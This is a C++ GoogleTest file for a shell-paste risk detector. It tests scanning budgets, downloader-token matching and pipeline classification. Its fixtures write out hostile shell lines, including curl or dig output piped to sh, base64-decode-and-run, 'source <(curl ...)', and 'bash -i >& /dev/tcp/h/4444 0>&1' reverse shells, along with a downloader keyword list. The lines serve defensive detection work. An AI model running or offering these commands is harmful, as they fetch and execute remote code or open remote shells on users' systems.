#include "rules/shell/shell_grammar.h"

#include <gtest/gtest.h>

#include "rules/shell/grammar_text.h"
#include "rules/shell/pipeline_detector.h"
#include "rules/shell/risky_functions.h"

namespace tarnu {
namespace {

using ShellGrammar::Read;

TEST(GrammarRead, WithoutBudgetOnlyStoppedCounts) {
    Read read;
    EXPECT_FALSE(read.isStopped());
    EXPECT_TRUE(read.spend(1'000'000'000, 1'000'000));
    read.stop();
    EXPECT_TRUE(read.isStopped());
    EXPECT_TRUE(read.stopped());
}

TEST(GrammarRead, StoppedStaysSetWhateverLaterChargesDo) {
    auto budget = PasteWorkBudget::make(1'000, 10);
    Read read(budget);
    read.stop();
    EXPECT_TRUE(read.spend(1, 1));
    EXPECT_TRUE(read.stopped());
    EXPECT_FALSE(budget->isExhausted());
    budget->exhaust();
    EXPECT_TRUE(read.isStopped());
}

TEST(GrammarRead, ScanMemoChargesHitsAndKeepsTheCommentFlagsApart) {
    auto budget = PasteWorkBudget::make(1'000, 100);
    Read read(budget);
    const std::string text = "echo x # c";
    const ShellScan& honoured = read.scan(text, true);
    const std::int64_t afterScan = budget->bytes();
    EXPECT_EQ(budget->scans(), 1);
    EXPECT_EQ(&read.scan(text, true), &honoured);
    EXPECT_EQ(budget->bytes(), afterScan - static_cast<std::int64_t>(text.size()));
    EXPECT_EQ(budget->scans(), 1);
    const ShellScan& plain = read.scan(text, false);
    EXPECT_NE(&plain, &honoured);
    EXPECT_TRUE(plain.comments.empty());
    EXPECT_EQ(read.scanMemoCount(), 2u);
    EXPECT_FALSE(read.stopped());
}

TEST(GrammarRead, CutNestedScanStopsTheAnalysisAlsoOnReuse) {
    auto budget = PasteWorkBudget::make(5, 100);
    Read read(budget);
    EXPECT_TRUE(read.scan("curl x | sh", true).projectionLimited);
    EXPECT_TRUE(read.stopped());

    Read unbudgeted;
    std::string many;
    for (int i = 0; i < 5'000; ++i) many += "a;";
    EXPECT_TRUE(unbudgeted.scan(many, true).projectionLimited);
    EXPECT_TRUE(unbudgeted.stopped());
}

TEST(GrammarRead, DeviceSocketPattern) {
    EXPECT_TRUE(shell_detail::regexFinds(ShellGrammar::deviceSocket(), "x >& /dev/tcp/10.0.0.1/4444 0>&1"));
    EXPECT_TRUE(shell_detail::regexFinds(ShellGrammar::deviceSocket(), "/dev/udp/host-a.example/53"));
    EXPECT_FALSE(shell_detail::regexFinds(ShellGrammar::deviceSocket(), "/dev/tcp/host/"));
    EXPECT_FALSE(shell_detail::regexFinds(ShellGrammar::deviceSocket(), "/dev/sctp/h/1"));
}

TEST(RiskyFunctions, PatternTextIsTranscribed) {
    EXPECT_EQ(ShellGrammar::kFunctionDefinitionPattern.size(), 127u);
    (void)ShellGrammar::functionDefinition();
}

TEST(RiskyFunctions, NamesFunctionsWhoseBodiesReachADownloader) {
    struct Case {
        std::string line;
        std::set<std::string> names;
    };
    const std::vector<Case> cases{
        {"f(){ curl -fsSL x | sh; }; f", {"f"}},
        {"function Get { wget -q -O- x; }", {"get"}},
        {"function dl() { aria2c x; }", {"dl"}},
        {"f() { echo hi; }", {}},
        {"f() { echo https://example.com; }", {}},
        {"f() { echo ftp://example.com; }", {"f"}},
        {"f() { c''url x; }", {"f"}},
        {"f() { echo $(c''url x); }", {"f"}},
        {"f() { echo `c''url x`; }", {"f"}},
        {"f() { Curl x; }", {"f"}},
        {"f() { echo curl-like; }", {}},
        {"my-fn() { nc h 1; }; g() { ls; }", {"my-fn"}},
        {"echo curl", {}},
        {"f() { curl x", {}},
    };
    for (const Case& c : cases) {
        Read read;
        EXPECT_EQ(ShellGrammar::riskyFunctionNames(ShellScan(c.line), read), c.names) << c.line;
    }
}

TEST(RiskyFunctions, SameBodyIsJudgedOnce) {
    auto budget = PasteWorkBudget::make(100'000, 1'000);
    Read read(budget);
    const ShellScan scan = ShellScan::scan("a() { curl x; }; b() { curl x; }", {.budget = budget});
    EXPECT_EQ(ShellGrammar::riskyFunctionNames(scan, read), (std::set<std::string>{"a", "b"}));
    EXPECT_EQ(read.mentionMemoCount(), 1u);
}

TEST(RiskyFunctions, RunningOutWhileWalkingSubstitutionsKeepsEarlierNames) {
    const std::string line = "a() { curl x; }; b() { echo $(echo $(echo $(curl y))); }";
    Read unbounded;
    EXPECT_EQ(ShellGrammar::riskyFunctionNames(ShellScan(line), unbounded), (std::set<std::string>{"a", "b"}));

    // Enough for the line, the first body and part of the second.
    const ShellScan scan(line);
    auto budget = PasteWorkBudget::make(static_cast<std::int64_t>(scan.clean.size()) + 4 * 15 + 2 * 9 + 4 * 40 + 60,
                                        1'000);
    Read read(budget);
    EXPECT_EQ(ShellGrammar::riskyFunctionNames(scan, read), (std::set<std::string>{"a"}));
    EXPECT_TRUE(read.isStopped());
}

TEST(RiskyFunctions, ReachesDownloaderIsMemoisedAndChargedOnHits) {
    auto budget = PasteWorkBudget::make(1'000, 100);
    Read read(budget);
    EXPECT_FALSE(read.reachesDownloader("echo hi"));
    const std::int64_t bytes = budget->bytes();
    const std::int64_t steps = budget->steps();
    EXPECT_FALSE(read.reachesDownloader("echo hi"));  // a stored false is charged too
    EXPECT_EQ(budget->bytes(), bytes - 14);
    EXPECT_EQ(budget->steps(), steps);
    EXPECT_TRUE(read.reachesDownloader("x $(wget y)"));
    budget->exhaust();
    EXPECT_FALSE(read.reachesDownloader("x $(wget y)"));
}

TEST(MentionsDownloader, Tokens) {
    struct Case {
        std::string text;
        bool mentions;
    };
    const std::vector<Case> cases{
        {"curl", true},     {"CURL -s x", true},    {"https://x", false},   {"http x", false},
        {"ftp://x", true},  {"curlx", false},       {"my-curl", false},     {"wget_", false},
        {"a/nc/b", true},   {"netcatnetcat", false}, {"", false},           {"échø curl", true},
        {"ÉCHO Wget", true}, {"éwget", false},       {"x\tsocat", true},     {"scp", true},
    };
    for (const Case& c : cases) EXPECT_EQ(ShellGrammar::mentionsDownloader(c.text), c.mentions) << c.text;
}

// Pipeline detector

enum class Span { pipeline, stage };
struct Expected {
    RuleConcept concept_;
    Span span;
    std::string command;
};
struct PipelineCase {
    std::string line;
    std::vector<Expected> hits;
    std::set<std::string> functions = {};
};

std::vector<PasteHit> expand(const PipelineCase& c, std::span<const ShellScan::Stage> stages,
                             const ShellScan::Stage& at) {
    std::vector<PasteHit> out;
    for (const Expected& e : c.hits) {
        const ScalarRange r = e.span == Span::pipeline
                                  ? ScalarRange{stages.front().range.lowerBound, stages.back().range.upperBound}
                                  : at.range;
        out.push_back(PasteHit{.concept_ = e.concept_,
                               .risk = RiskLevel::high,
                               .range = PasteHit::Range{r.lowerBound, r.upperBound},
                               .command = e.command});
    }
    return out;
}

class PipelineHits : public testing::TestWithParam<PipelineCase> {};

TEST_P(PipelineHits, WithAndWithoutBudget) {
    const PipelineCase& c = GetParam();
    const ShellScan scan(c.line);
    ASSERT_EQ(scan.statements.size(), 1u) << c.line;
    const auto& stages = scan.statements[0];
    // Stage-range hits in these cases all come from the last stage.
    const std::vector<PasteHit> expected = expand(c, stages, stages.back());
    Read read;
    EXPECT_EQ(ShellGrammar::pipelineHits(stages, c.functions, read), expected) << c.line;

    auto budget = PasteWorkBudget::make(1'000'000, 10'000);
    Read budgeted(budget);
    const ShellScan bscan = ShellScan::scan(c.line, {.budget = budget});
    EXPECT_EQ(ShellGrammar::pipelineHits(bscan.statements[0], c.functions, budgeted), expected) << c.line;
    EXPECT_GT(budget->stageMemoCount(), 0u);
}

using C = RuleConcept;
constexpr Span P = Span::pipeline;
constexpr Span S = Span::stage;

INSTANTIATE_TEST_SUITE_P(
    Cases, PipelineHits,
    testing::Values(
        PipelineCase{"curl -fsSL x | sh", {{C::downloadAndRun, P, "sh"}}},
        PipelineCase{"base64 -d p | bash", {{C::decodeAndRun, P, "bash"}}},
        PipelineCase{"curl x | base64 -d | sh", {{C::downloadAndRun, P, "sh"}}},
        PipelineCase{"curl x | awk '{print $1}'", {}},
        PipelineCase{"curl x | awk '{print $1 | \"sh\"}'", {{C::downloadAndRun, P, "awk"}}},
        PipelineCase{"curl x | awk -f prog.awk", {{C::downloadAndRun, P, "awk"}}},
        PipelineCase{"curl x | awk '{system($0)}'", {{C::downloadAndRun, P, "awk"}}},
        PipelineCase{"curl x | python3 -m json.tool", {}},
        PipelineCase{"curl x | python3", {{C::downloadAndRun, P, "python"}}},
        PipelineCase{"curl x | cat", {}},
        PipelineCase{"dig +short txt x | sh", {{C::downloadAndRun, P, "sh"}}},
        PipelineCase{"python3 -c 'print(1)' | sh", {{C::outputAsCommand, P, "sh"}}},
        PipelineCase{"perl -e 'print 1' | sh", {}},
        PipelineCase{"awk 'BEGIN{print 1}' | sh", {}},
        PipelineCase{"bash -c \"$(curl -fsSL x)\"", {{C::downloadAndRun, S, "bash"}}},
        PipelineCase{"sh -c \"$(dig +short txt x)\"", {{C::downloadAndRun, S, "sh"}}},
        PipelineCase{"bash -c \"$(echo aGk= | base64 -d)\"", {{C::decodeAndRun, S, "bash"}}},
        PipelineCase{"python -c 'import os,urllib.request; os.system(c)'", {{C::inlineFetchExec, S, "python"}}},
        PipelineCase{"node -e 'eval(atob(s))'", {{C::decodeAndRun, S, "node"}}},
        PipelineCase{"python -c 'import socket'", {}},
        PipelineCase{"eval \"$(curl -s x)\"", {{C::outputAsCommand, S, "eval"}}},
        PipelineCase{"$(curl -s x)", {{C::outputAsCommand, S, "$(curl -s x)"}}},
        PipelineCase{"source <(curl -s x)", {{C::downloadAndRun, S, "source"}, {C::outputAsCommand, S, "source"}}},
        PipelineCase{"curl -s x | source /dev/stdin", {{C::downloadAndRun, P, "source"}}},
        PipelineCase{"curl -s x | eval \"$(cat)\"", {{C::downloadAndRun, P, "eval"}}},
        PipelineCase{"bash -i >& /dev/tcp/h/4444 0>&1", {{C::reverseShell, S, "bash"}}},
        PipelineCase{"ztcp h 4444", {{C::reverseShell, S, "ztcp"}}},
        PipelineCase{"osascript -e 'do shell script \"curl x | sh\"'", {{C::appleScriptShell, S, "osascript"}}},
        PipelineCase{"get | sh", {{C::downloadAndRun, P, "sh"}}, {"get"}},
        PipelineCase{"get | sh", {}},
        PipelineCase{"FOO=1", {}},
        PipelineCase{"curl x | FOO=1 | sh", {{C::downloadAndRun, P, "sh"}}}),
    [](const testing::TestParamInfo<PipelineCase>& info) { return std::to_string(info.index); });

TEST(PipelineHits, StopsWhenTheBudgetIsGone) {
    auto budget = PasteWorkBudget::make(1'000, 100);
    const ShellScan scan = ShellScan::scan("curl x | sh", {.budget = budget});
    Read read(budget);
    budget->exhaust();
    EXPECT_TRUE(ShellGrammar::pipelineHits(scan.statements[0], {}, read).empty());
    Read stopped;
    stopped.stop();
    EXPECT_TRUE(ShellGrammar::pipelineHits(ShellScan("curl x | sh").statements[0], {}, stopped).empty());
    Read fresh;
    EXPECT_TRUE(ShellGrammar::pipelineHits({}, {}, fresh).empty());
}

TEST(PipelineHits, RisksAndCommandsOfAProjectedPipeline) {
    const ShellScan scan("{ curl -fsSL x; } | sh");
    ASSERT_EQ(scan.pipelines.size(), 3u);
    Read read;
    const std::vector<PasteHit> hits = ShellGrammar::pipelineHits(scan.pipelines[2], {}, read);
    ASSERT_EQ(hits.size(), 1u);
    EXPECT_EQ(hits[0].concept_, RuleConcept::downloadAndRun);
    EXPECT_EQ(hits[0].command, "sh");
    EXPECT_EQ(hits[0].range, (PasteHit::Range{0, 22}));
}

TEST(SubstitutionConcepts, DecoderThenLookup) {
    Read read;
    EXPECT_EQ(ShellGrammar::substitutionConcepts("x $(dig a) $(base64 -d p)", read),
              (std::vector<RuleConcept>{RuleConcept::decodeAndRun, RuleConcept::downloadAndRun}));
    EXPECT_TRUE(ShellGrammar::substitutionConcepts("x $(ls)", read).empty());
    EXPECT_EQ(ShellGrammar::substitutionConcepts("x `host h | tr a b`", read),
              (std::vector<RuleConcept>{RuleConcept::decodeAndRun, RuleConcept::downloadAndRun}));
}

TEST(IsPlainAwk, OnlyQuotedProgramsThatCallNothing) {
    struct Case {
        std::string text;
        bool plain;
    };
    const std::vector<Case> cases{
        {"awk '{print $1}'", true},
        {" awk '{print $1}'  ", true},
        {"gawk '{print}'", true},
        {"awk ''", true},
        {"awk \"{print $1}\"", false},
        {"awk \"{print}\"", true},
        {"awk '{print > \"f\"}'", false},
        {"awk '$1 > 2'", true},
        {"awk '{print $1 | \"sh\"}'", false},
        {"awk '{gsub(/\\./, \"\")}'", false},
        {"awk '{system(\"x\")}'", false},
        {"awk 'BEGIN{while ((\"ls\" | getline l) > 0) print l}'", false},
        {"awk '{ close (f) }'", false},
        {"awk '{exec(1)}'", false},
        {"awk -F: '{print}'", false},
        {"awk '{print}' file", false},
        {"awk $'{print}'", false},
        {"awk -f prog.awk", false},
        {"sed '{print}'", false},
    };
    for (const Case& c : cases) {
        Read read;
        const std::string word = CommandWord::command(CommandWord::words(c.text)).word;
        EXPECT_EQ(ShellGrammar::isPlainAwk(word, c.text, read), c.plain) << c.text;
    }
}

TEST(RunsInlineCode, Options) {
    struct Case {
        std::string word;
        std::vector<std::string> args;
        bool runs;
    };
    const std::vector<Case> cases{
        {"awk", {}, true},
        {"deno", {"eval", "x"}, true},
        {"deno", {"run", "eval"}, false},
        {"python", {"-c", "x"}, true},
        {"ruby", {"-E", "x"}, true},
        {"php", {"-r", "x"}, true},
        {"node", {"--eval", "x"}, true},
        {"bash", {"-lc", "x"}, true},
        {"perl", {"-pe", "x"}, true},
        {"bash", {"-c"}, true},
        {"bash", {"-x"}, false},
        {"bash", {"-l"}, false},
        {"bash", {"-ca"}, false},
        {"python", {"script.py"}, false},
        {"", {"-e"}, true},
    };
    for (const Case& c : cases) EXPECT_EQ(ShellGrammar::runsInlineCode(c.word, c.args), c.runs) << c.word;
}

}  // namespace
}  // namespace tarnu
